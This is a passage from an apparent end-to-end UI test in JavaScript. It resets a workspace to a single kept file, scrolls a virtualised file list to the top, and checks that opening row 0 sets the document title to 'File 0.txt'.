  workspace.files.clear();
  // All files were cleared because the copy from the first drop would have satisfied the next poll
  // at once. One file is kept again so that there is something to open.
  workspace.keep(0, 'File 0.txt', 'words');
  // The list may still be scrolled far down, and only rows in sight are drawn, so it goes back to
  // the top before row 0 is pressed.
  await run('document.querySelector(".kept-files").parentElement.scrollTop = 0');
  await press('[data-at="0"] .buttons button');
  await expect.poll(() => readFile('document.title')).toBe('File 0.txt');
  await expect.poll(drop, { interval: 500 }).toBe(true);
});
